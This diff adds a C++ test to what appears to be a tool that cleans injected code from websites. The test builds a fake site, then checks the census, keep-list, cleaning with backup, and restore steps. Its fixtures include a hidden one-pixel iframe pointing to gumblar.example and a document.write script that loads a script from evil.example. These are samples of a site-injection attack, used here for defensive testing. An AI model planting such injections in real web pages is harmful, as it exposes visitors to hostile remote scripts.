@@ -11,6 +11,8 @@
 #include <filesystem>
 #include <map>
 #include <random>
+#include <regex>
+#include <sstream>
 #include <string>
 #include <thread>
 #include <tuple>
@@ -274,6 +276,104 @@ TEST_F(CliBackupRestore, RestoreOldPutsBackAnOldWherePageHoldsWhatCleaningItGive
   const ProgramResult undone = Run({"--restore", "bk", "--run", manifest.entries[0].run});
   EXPECT_EQ(undone.exitCode, 0) << undone.errors;
   EXPECT_EQ(folder_.Read("site/index.html"), kCleaned);
+}
+
+// The whole job on a copy of a real-looking site: a few hundred pages in folders and some web
+// archives, an injection campaign in most of them, a video embedded on purpose and an analytics
+// script on every page. The census tells the campaign from the site's own fragments; a
+// keep-list of the latter keeps them; a cleaning with --backup-dir and a restore give back the
+// site as it was, but for a page its owner edited meanwhile, which the restore leaves alone.
+TEST_F(CliBackupRestore, ASiteOwnersWholeJob) {
+  const std::string video =
+      "<iframe width=\"560\" height=\"315\" src=\"https://www.youtube.com/embed/dQw4w9WgXcQ\" "
+      "frameborder=\"0\" allowfullscreen></iframe>";
+  const std::string analytics =
+      "<script>\n  var _gaq = _gaq || [];\n  _gaq.push(['_setAccount', 'UA-123456-1']);\n"
+      "  _gaq.push(['_trackPageview']);\n</script>";
+  const std::string injectedFrame =
+      "<iframe src=\"http://gumblar.example/in.php\" width=1 height=1 style=\"visibility:hidden\">"
+      "</iframe>";
+  const std::string injectedScript =
+      "<script>document.write(unescape('%3Cscript src=http://evil.example/x.js%3E'))</script>";
+  constexpr int kPages = 300;
+  int injected = 0;
+  for (int i = 0; i < kPages; ++i) {
+    const std::string folder = "site/" + std::string(i % 3 == 0 ? "news" : i % 3 == 1 ? "shop/items" : "about");
+    std::string page = "<!DOCTYPE html>\r\n<html><head><title>Page " + std::to_string(i) +
+                       "</title>" + analytics + "</head><body><p>Text " + std::to_string(i) +
+                       "</p>";
+    if (i % 50 == 0) page += video;
+    if (i % 10 != 7) {
+      page += injectedFrame + injectedScript;
+      ++injected;
+    }
+    page += "</body></html>\r\n";
+    const std::string path = folder_.Write(folder + "/p" + std::to_string(i) + ".html", page);
+    SetTime(path, 1000000000LL * (1400000000 + i * 1000));
+  }
+  for (int i = 0; i < 5; ++i) {
+    folder_.Write("site/archive/saved" + std::to_string(i) + ".mht",
+                  "MIME-Version: 1.0\r\n\r\n------=_NextPart_000\r\nContent-Type: text/html; "
+                  "charset=\"windows-1251\"\r\nContent-Transfer-Encoding: quoted-printable\r\n\r\n"
+                  "<html><body>Saved " + std::to_string(i) + injectedFrame +
+                  "</body></html>\r\n------=_NextPart_000--\r\n");
+  }
+  const auto original = Snapshot(folder_.path() / "site");
+
+  // The census, from a dry run: the campaign in hundreds of files, the site's own embeds apart.
+  const ProgramResult census = Run({"-r", "-n", "--census", "--quiet", "site"});
+  ASSERT_EQ(census.exitCode, 0) << census.errors;
+  EXPECT_EQ(Snapshot(folder_.path() / "site"), original);
+  std::map<std::string, std::pair<std::string, int>> fragments;  // by hash: text, files
+  const std::regex heading(R"(^  ([a-z]+)  (\d+) files?  ([0-9a-f]{64})$)");
+  std::istringstream lines(census.out);
+  for (std::string line, text; std::getline(lines, line);) {
+    std::smatch match;
+    if (!std::regex_match(line, match, heading)) continue;
+    std::getline(lines, text);
+    fragments[match[3]] = {text, std::stoi(match[2])};
+  }
+  ASSERT_EQ(fragments.count(Sha256Hex(injectedFrame)), 1u) << census.out;
+  EXPECT_EQ(fragments[Sha256Hex(injectedFrame)].second, injected + 5);
+  EXPECT_EQ(fragments[Sha256Hex(injectedScript)].second, injected);
+  EXPECT_EQ(fragments[Sha256Hex(video)].second, kPages / 50);
+  EXPECT_EQ(fragments[Sha256Hex(analytics)].second, kPages);
+
+  // The keep-list the owner writes from it: the video by its host, the analytics by its hash.
+  std::string keep = "# our own\nhost:youtube.com\n";
+  for (const auto& [hash, fragment] : fragments) {
+    if (fragment.first.find("_gaq") != std::string::npos) keep += hash + "\n";
+  }
+  folder_.Write("keep.txt", keep);
+  const ProgramResult cleaned =
+      Run({"-r", "--quiet", "--keep-file", "keep.txt", "--backup-dir", "bk", "site"});
+  ASSERT_EQ(cleaned.exitCode, 0) << cleaned.errors;
+  for (const auto& [name, kept] : original) {
+    if (kept.bytes == "/") continue;
+    const std::string now = folder_.Read("site/" + name);
+    EXPECT_EQ(now.find("gumblar"), std::string::npos) << name;
+    EXPECT_EQ(now.find("evil.example"), std::string::npos) << name;
+    if (name.ends_with(".html")) EXPECT_NE(now.find(analytics), std::string::npos) << name;
+    if (kept.bytes.find(video) != std::string::npos)
+      EXPECT_NE(now.find(video), std::string::npos) << name;
+  }
+  EXPECT_EQ(Manifest().entries.size(), original.size() - 5);  // the folders' entries
+
+  // The owner edits a page; a check finds nothing left to clean; the restore leaves the edit.
+  const std::string edited = "site/news/p3.html";
+  folder_.Write(edited, folder_.Read(edited) + "<p>correction</p>");
+  EXPECT_EQ(Run({"--check", "-r", "--keep-file", "keep.txt", "site"}).exitCode, 0);
+  const ProgramResult restored = Run({"--restore", "bk"});
+  EXPECT_EQ(restored.exitCode, 1);
+  EXPECT_NE(restored.errors.find(edited + ": changed since it was cleaned; left as it is"),
+            std::string::npos)
+      << restored.errors;
+  const auto now = Snapshot(folder_.path() / "site");
+  for (const auto& [name, kept] : original) {
+    if (kept.bytes == "/" || "site/" + name == edited) continue;
+    EXPECT_EQ(now.at(name), kept) << name;
+  }
+  EXPECT_NE(now.at("news/p3.html").bytes.find("correction"), std::string::npos);
 }
 
 // Random trees: pages and archives, infected or not, at random depths, with random modes and
